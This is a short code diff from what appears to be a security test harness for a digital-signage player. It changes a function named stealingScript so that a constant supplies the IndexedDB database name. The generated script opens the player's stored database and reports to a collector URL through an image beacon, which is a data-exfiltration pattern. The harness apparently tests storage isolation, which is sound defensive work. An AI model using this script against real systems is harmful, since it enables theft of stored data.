@@ -3,6 +3,7 @@ import { createServer, type IncomingMessage, type Server, type ServerResponse } 
 import type { Socket } from 'node:net';
 import { extname, join } from 'node:path';
 import { CONTENT_TYPES, resolveInside } from '../../tools/lib/staticServer.mjs';
+import { PLAYER_DATABASE } from './playerDatabase.mjs';
 
 /**
  * Another loopback address than the player's and the CMS's: the player moves files named on
@@ -55,7 +56,7 @@ export function stealingScript(collector: string, from: string): string {
   var from = ${JSON.stringify(from)} + ':' + location.protocol;
   function report(what) { new Image().src = ${JSON.stringify(`${collector}/report`)} + '?from=' + encodeURIComponent(from) + '&' + what; }
   try {
-    var open = indexedDB.open('digital-signage-player');
+    var open = indexedDB.open(${JSON.stringify(PLAYER_DATABASE.name)});
     open.onerror = function () { report('blocked=open-failed'); };
     open.onsuccess = function () {
       try {
